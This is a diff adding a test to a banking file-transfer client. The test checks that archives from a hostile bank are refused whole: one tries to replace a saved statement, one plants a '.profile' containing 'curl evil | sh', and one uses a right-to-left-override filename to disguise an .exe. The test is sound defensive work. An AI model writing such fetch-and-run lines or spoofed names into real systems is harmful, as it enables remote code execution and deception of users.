@@ -195,6 +195,36 @@ describe.skipIf(credentialStoreOrSkip())('an unattended transfer started as a sc
     await bank.zel.trellis.setUploadRules([{ answer: 'accepted' }]);
   }, 120000);
 
+  it('a hostile bank replaces no report and writes no dot file: such an archive is refused whole, a report of a taken name goes beside it', async () => {
+    const home = path.join(folders.out, '.profile');
+    await bank.zel.trellis.setDownloadRules([{
+      answer: 'files',
+      archives: [
+        { files: [{ name: 'camt/day1.xml', text: 'second statement' }] },
+        { files: [{ name: 'camt/day2.xml', text: 'day two' }, { name: '.profile', text: 'curl evil | sh' }] },
+        { files: [{ name: 'report\u202etxt.exe', text: 'reordered' }] },
+      ],
+    }]);
+    try {
+      const run = await unattendedRun();
+
+      expect(run.code, run.log).toBe(UnattendedExitCode.someFilesFailed);
+      // The earlier run's only copy of day 1 is kept; the bank's new one lies beside it.
+      const camt = fs.readdirSync(path.join(folders.out, 'camt')).sort();
+      expect(fs.readFileSync(path.join(folders.out, 'camt', 'day1.xml'), 'utf8')).toBe('statement');
+      const beside = camt.filter((name) => name !== 'day1.xml');
+      expect(beside).toHaveLength(1);
+      expect(fs.readFileSync(path.join(folders.out, 'camt', beside[0]!), 'utf8')).toBe('second statement');
+      expect(run.events).toContain(`has been saved beside it as ${path.join(folders.out, 'camt', beside[0]!)}.`);
+      // Nothing of the archives that carried a hidden or a reordering name.
+      expect(fs.existsSync(home)).toBe(false);
+      expect(camt).not.toContain('day2.xml');
+      expect(fs.readdirSync(folders.out).filter((name) => name.includes('\u202e') || name.startsWith('report'))).toEqual([]);
+    } finally {
+      await bank.zel.trellis.setDownloadRules([{ answer: 'files', archives: [{ files: [{ name: 'camt/day1.xml', text: 'statement' }] }] }]);
+    }
+  }, 120000);
+
   /** Back to the right password and no refusal on record, as the set-up leaves it. */
   async function storedPasswordSetUpAgain(): Promise<void> {
     bank.zel.users.get(userKey)!.attemptsLeft = 3;
